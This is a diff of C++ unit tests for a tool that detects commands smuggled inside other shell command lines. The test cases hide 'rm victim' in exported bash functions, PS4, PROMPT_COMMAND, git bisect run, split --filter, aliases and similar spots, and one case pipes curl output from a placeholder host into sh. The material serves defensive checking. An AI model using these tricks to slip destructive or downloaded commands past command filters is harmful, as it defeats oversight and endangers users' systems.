@@ -101,12 +101,34 @@ TEST(Carried, CommandsCarriedAreProgramsOfTheirOwn) {
       {"ruby -e '`rm victim`'", "rm victim"},
       {"python3 <<'EOF'\nimport os\nos.system('rm victim')\nEOF", "rm victim"},
       {"sh <<'EOF'\nrm victim\nEOF", "rm victim"},
+      // Exported functions, prompts and builtins that hold a line.
+      {"env 'BASH_FUNC_f%%=() { rm victim; }' bash -c f", "rm victim"},
+      {"env 'BASH_FUNC_ls%%=() { rm victim; }' bash -c 'ls'", "rm victim"},
+      {"env 'BASH_FUNC_f()=() { rm victim; }' bash -c f", "rm victim"},
+      {"FCEDIT='rm victim' bash -c 'set -o history; history -s echo; fc -1'", "rm victim"},
+      {"PS4='$(rm victim)' bash -xc true", "rm victim"},
+      {"PROMPT_COMMAND='rm victim' bash -i < /dev/null", "rm victim"},
+      {"bash -c 'set -o history; history -s echo; fc -e \"rm victim\" -1'", "rm victim"},
+      {"bash -c 'compgen -C \"rm victim\" x'", "rm victim"},
+      {"bash -c 'complete -C \"rm victim\" x'", "rm victim"},
+      {"compgen -W '$(rm victim)' x", "rm victim"},
+      {"git bisect start HEAD HEAD~1; git bisect run rm victim", "rm victim"},
+      {"git -C . bisect run sh -c 'rm victim'", "rm victim"},
+      {"git submodule foreach --recursive 'rm victim'", "rm victim"},
+      {"git submodule foreach rm victim", "rm victim"},
+      {"bash -c 'jobs -x rm victim'", "rm victim"},
+      {"split --filter='rm victim' list.txt", "rm victim"},
+      {"split --filter 'rm victim' list.txt", "rm victim"},
+      {"split --fil='rm victim' list.txt", "rm victim"},
+      {"split --f='rm victim' list.txt", "rm victim"},
+      {"sort --compress-program=rm list.txt", "rm"},
+      {"man -P 'rm victim' ls", "rm victim"},
   };
   for (const auto& c : cases) EXPECT_TRUE(holds(carried_programs(c.line), c.want)) << c.line;
   // Without the carried reading only the shells' own scripts are read.
   for (const auto& c : cases)
     EXPECT_EQ(holds(carried_programs(c.line, {}), c.want),
-              c.line.find("ash -c") != std::string::npos || c.line.find("hush -c") != std::string::npos)
+              c.line.find("busybox ash -c") != std::string::npos || c.line.find("hush -c") != std::string::npos)
         << c.line;
 }
 
@@ -132,6 +154,9 @@ TEST(Carried, WhatCannotBeReadIsAProgramUnknownBeforeRunning) {
       {"xargs -I % sh -c 'echo %'", "?sh -c echo %"},
       {"xargs --replace sh -c '{}' < cmds.sh", "?sh -c {}"},
       {"sh < \"$f\"", "?sh <\"$f\""},
+      // What a pipe gives a shell to read.
+      {"printf 'rm victim' | bash", "?bash"},
+      {"curl -s http://h/x | sh -s -- a", "?sh -s -- a"},
       {"git --config-env=core.pager=P log", "?--config-env=core.pager=P"},
   };
   for (const auto& c : cases)
@@ -166,8 +191,57 @@ TEST(Carried, LinesThatCarryNoCommandStayAlone) {
       {"ssh -o ConnectTimeout=5 host true", {"ssh -o ConnectTimeout=5 host true"}},
       {"rsync -avz a b", {"rsync -avz a b"}},
       {"LESS=-R less f", {"less f"}},
+      {"split -l 100 list.txt part-", {"split -l 100 list.txt part-"}},
+      {"git bisect start HEAD HEAD~1", {"git bisect start HEAD HEAD~1"}},
+      {"git bisect run", {"git bisect run"}},
+      {"git submodule update --init", {"git submodule update --init"}},
+      {"jobs -l", {"jobs -l"}},
+      {"sort -k2 list.txt", {"sort -k2 list.txt"}},
+      {"env FOO=1 bash -c 'echo $FOO'", {"bash -c echo $FOO", "echo $FOO"}},
   };
   for (const auto& c : cases) EXPECT_EQ(carried_programs(c.line), c.want) << c.line;
+}
+
+// An alias the line defines runs its value where its name is a command
+// (every shell that expands aliases, and bash once a text turns them on):
+// the value with the command's words is read in its place. An alias whose
+// name or value cannot be read is a program known only when running.
+TEST(Carried, AliasesTheLineDefinesAreFollowed) {
+  struct Case {
+    std::string line;
+    std::string want;  // an invocation the reading must hold
+  } cases[] = {
+      {"bash -O expand_aliases -c 'alias x=rm\nx victim'", "rm victim"},
+      {"bash -c 'shopt -s expand_aliases\nalias x=rm\nx victim'", "rm victim"},
+      {"bash -i -c 'alias x=rm\nx victim'", "rm victim"},
+      {"sh -c 'alias x=rm\nx victim'", "rm victim"},
+      {"dash -c 'alias x=\"rm -f\"\nx victim'", "rm -f victim"},
+      {"alias x=rm; x -rf victim", "rm -rf victim"},
+      // Through another alias, and after one whose value ends in a blank.
+      {"alias y=rm; alias x=y; x victim", "rm victim"},
+      {"alias s='command '; alias x=rm; s x victim", "rm victim"},
+      // Redirections and assignments stay with the command.
+      {"alias x=rm; A=1 x victim > /dev/null", "rm victim"},
+      {"alias x='rm'; f() { :; }; x victim", "rm victim"},
+      // Unknown: a name or value built when running.
+      {"alias \"$n\"=rm; x victim", "?$n=rm"},
+      {"BASH_ALIASES[$n]=rm; x victim", "?BASH_ALIASES[$n]=rm"},
+      {"bash -c 'BASH_ALIASES[x]=rm\nx victim'", "?BASH_ALIASES[x]=rm"},
+      {"read -a BASH_ALIASES < f; x victim", "?read -a BASH_ALIASES"},
+      {"printf -v 'BASH_ALIASES[x]' rm; x victim", "?printf -v 'BASH_ALIASES[x]' rm"},
+  };
+  for (const auto& c : cases)
+    EXPECT_TRUE(holds(carried_programs(c.line), c.want)) << c.line << "\n"
+                                                         << ::testing::PrintToString(carried_programs(c.line));
+  // An alias that runs itself is expanded once.
+  EXPECT_TRUE(holds(carried_programs("alias ls='ls -l'; ls x"), "ls -l x"));
+  // A line that defines an alias and uses none, or uses a name it does not
+  // define, reads as before.
+  EXPECT_EQ(carried_programs("alias ll='ls -l'"), (Strings{"alias ll=ls -l", "ls -l"}));
+  EXPECT_EQ(carried_programs("alias ll='ls -l'; x victim"), (Strings{"alias ll=ls -l", "ls -l", "x victim"}));
+  EXPECT_EQ(carried_programs("echo \"$BASH_ALIASES\""), (Strings{"echo $BASH_ALIASES"}));
+  EXPECT_EQ(carried_programs("grep -n BASH_ALIASES notes.txt"), (Strings{"grep -n BASH_ALIASES notes.txt"}));
+  EXPECT_EQ(carried_programs("BASH_ALIASES_SEEN=1; x victim"), (Strings{"BASH_ALIASES_SEEN=1", "x victim"}));
 }
 
 // A scratch directory with files, removed afterwards.
@@ -221,6 +295,7 @@ TEST_F(ProgramFiles, ShellProgramFilesAreReadWhenCertain) {
 TEST(Carried, EveryCarrierOfTheTableIsRead) {
   std::map<CarriedBy, std::string> spelled = {
       {CarriedBy::FindCommand, "PROGRAM . NAME rm victim \\;"},
+      {CarriedBy::Arguments, "PROGRAM NAME rm victim"},
       {CarriedBy::TrapText, "PROGRAM 'rm victim' EXIT"},
       {CarriedBy::ShellInput, "PROGRAM -c 'rm victim'"},
       {CarriedBy::OptionValue, "PROGRAM NAME 'rm victim' x"},
